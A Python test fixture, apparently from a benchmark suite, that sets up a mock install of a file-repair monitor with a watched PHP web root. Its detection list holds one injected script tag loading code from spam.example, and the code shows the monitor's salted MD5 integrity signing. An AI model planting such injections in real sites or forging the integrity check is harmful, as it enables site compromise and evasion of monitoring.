"""The install the Monitor benchmarks start: a drive C with an empty site C:\\www, PHP files
watched, and a content list of one injection string, signed as the Monitor checks it."""
import base64, hashlib, os, shutil

INJECTION = b'<script src="http://spam.example/x.js"></script>'


def install(root, binary):
    """Returns the install's folder and the drive's host folder."""
    drive = os.path.join(root, "drive-c")
    app = os.path.join(drive, "app")
    os.makedirs(os.path.join(app, "Config"))
    os.makedirs(os.path.join(drive, "www"))
    shutil.copy(binary, os.path.join(app, "qodFileRepHelper"))
    with open(os.path.join(app, "drives.ini"), "w") as f:
        f.write(f"[Drives]\nC={drive}\n")
    content = INJECTION + b"\r\n"
    inner = hashlib.md5(content).hexdigest().encode()
    value = hashlib.md5(inner + b"FileRepIntegrity/2015!qodFileScan").hexdigest()
    for name, data in (("Config/FmRepDir.txt", b"C:\\www\r\n"), ("Config/FmRepScript.txt", b".php\r\n"),
                       ("Config/FmRepFileInfo.txt", base64.b64encode(content)),
                       ("qodFileRepHelper.ini", f"[qodFileRepHelper]\r\nRepFileChkVal={value}\r\n".encode())):
        with open(os.path.join(app, name), "wb") as f:
            f.write(data)
    return app, drive
